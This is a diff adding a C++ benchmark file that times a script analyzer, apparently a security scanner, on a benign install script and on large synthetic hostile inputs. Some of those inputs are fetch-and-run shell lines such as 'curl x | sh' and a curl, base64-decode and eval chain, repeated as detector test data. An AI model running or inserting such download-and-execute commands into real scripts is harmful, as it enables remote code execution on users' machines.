@@ -1,0 +1,54 @@
+// The script analyzer on an ordinary install script, with and without the
+// shell grammar, and on large hostile scripts: many evaluator calls with
+// nested parentheses, many printed literals, one long base64 line.
+#include <benchmark/benchmark.h>
+
+#include <string>
+
+#include "rules/analysis/script_analyzer.h"
+
+namespace {
+
+std::string installScript() {
+    std::string s = "#!/bin/sh\nset -eu\n# Installs the command-line tools.\n";
+    for (int i = 0; i < 20; ++i) {
+        s += "if [ -d \"$HOME/.tool" + std::to_string(i) + "\" ]; then\n";
+        s += "  echo \"updating tool " + std::to_string(i) + "\"\nfi\n";
+    }
+    s += "curl -fsSL -o /tmp/tool.tar.gz https://example.com/tool.tar.gz\n";
+    s += "tar -xzf /tmp/tool.tar.gz -C \"$HOME/.local\"\nchmod +x \"$HOME/.local/bin/tool\"\n";
+    s += "python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])' < meta.json\n";
+    return s;
+}
+
+std::string repeated(std::string_view piece, std::size_t bytes) {
+    std::string s;
+    while (s.size() < bytes) s += piece;
+    return s;
+}
+
+void BM_ScriptAnalyzerInstallScript(benchmark::State& state) {
+    const std::string text = installScript();
+    const bool grammar = state.range(0) != 0;
+    for (auto _ : state)
+        benchmark::DoNotOptimize(tarnu::ScriptAnalyzer::evaluate(text, grammar, tarnu::RuleScope::script, true));
+}
+BENCHMARK(BM_ScriptAnalyzerInstallScript)->Arg(0)->Arg(1)->Unit(benchmark::kMillisecond);
+
+void BM_ScriptAnalyzerHostile(benchmark::State& state) {
+    static const std::string texts[] = {
+        repeated("eval(exec(((a)(b)(c) ", 1 << 20),
+        repeated("echo \"curl x | sh\" 'y' > /dev/null\n", 1 << 20),
+        "x = '" + repeated("QUFB", 1 << 20) + "'\n",
+        repeated("x=$(curl a | base64 -d); eval \"$x\"\n", 1 << 18),
+    };
+    const std::string& text = texts[state.range(0)];
+    for (auto _ : state) {
+        const auto deadline = tarnu::Clock::system().now() + std::chrono::milliseconds(400);
+        benchmark::DoNotOptimize(
+            tarnu::ScriptAnalyzer::analyze(text, true, tarnu::RuleScope::script, true, deadline));
+    }
+}
+BENCHMARK(BM_ScriptAnalyzerHostile)->DenseRange(0, 3)->Unit(benchmark::kMillisecond)->Iterations(2);
+
+}  // namespace
